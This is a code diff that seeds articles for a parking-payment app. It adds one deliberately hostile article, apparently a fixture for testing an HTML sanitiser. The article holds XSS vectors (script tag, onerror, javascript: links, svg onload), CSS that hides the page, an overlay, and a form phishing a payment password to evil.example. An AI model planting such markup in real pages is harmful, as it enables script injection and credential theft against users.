@@ -130,9 +130,38 @@ const articles: [string, string, string[]][] = [
   ['扫码缴费使用指南', 'news4', ['对准车位设备上的二维码扫描，即可查看订单并缴费。', '支付成功后地锁自动降下。']],
 ]
 
+const HELP_LINK = '<p>更多问题请查看 <a href="https://www.lanzhou.example/help">岚舟停车帮助中心</a>。</p>'
+
+/** A picture, a heading over the first paragraph, the rest, and the help link. */
 function articleBody(picture: string, paragraphs: string[]): string {
-  return [`<p><img src="/img/${picture}.svg" alt=""></p>`, ...paragraphs.map((p) => `<p>${p}</p>`)].join('\n')
+  const [lead = '', ...rest] = paragraphs
+  return [
+    `<p><img src="/img/${picture}.svg" alt=""></p>`,
+    `<h3>要点</h3>`,
+    `<p><strong>${lead}</strong></p>`,
+    ...rest.map((p) => `<p>${p}</p>`),
+    HELP_LINK,
+  ].join('\n')
 }
+
+/**
+ * Markup an editor might paste from elsewhere: every piece would run code,
+ * leave the article or hide the page if shown as it is.
+ */
+export const HOSTILE_TITLE = '转载文章排版说明'
+const hostileBody = [
+  '<h3>转载内容的显示</h3>',
+  '<p>本文转载自外部网站，正文中的脚本和表单不会显示。</p>',
+  '<script>window.__hostile = "script"</script>',
+  '<img src="/img/missing.png" onerror="window.__hostile = \'img\'">',
+  '<p><a href="javascript:window.__hostile = \'link\'">查看原文</a></p>',
+  '<iframe src="javascript:parent.__hostile = \'frame\'"></iframe>',
+  '<svg onload="window.__hostile = \'svg\'"><circle r="4"></circle></svg>',
+  '<style>body { display: none !important; }</style>',
+  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入支付密码"><button>提交</button></form>',
+  '<div style="position: fixed; inset: 0; background: #fff; z-index: 9999">遮罩</div>',
+  '<p>以上内容已按平台规范处理。</p>',
+].join('\n')
 
 function userByMobile(db: Db, mobile: string): number | null {
   const row = db.prepare('SELECT id FROM users WHERE mobile = ?').get(mobile) as { id: number } | undefined
@@ -154,6 +183,7 @@ export function seedContent(db: Db, now: number, s: ServerSettings): void {
   articles.forEach(([title, picture, paragraphs], i) =>
     article.run(title, `/img/${picture}.svg`, articleBody(picture, paragraphs), now - (i + 1) * DAY),
   )
+  article.run(HOSTILE_TITLE, '/img/news2.svg', hostileBody, now - (articles.length + 1) * DAY)
 
   db.prepare('INSERT INTO service_desks (id, name, avatar, emergency_phone) VALUES (1, ?, ?, ?)').run(
     '岚舟客服',
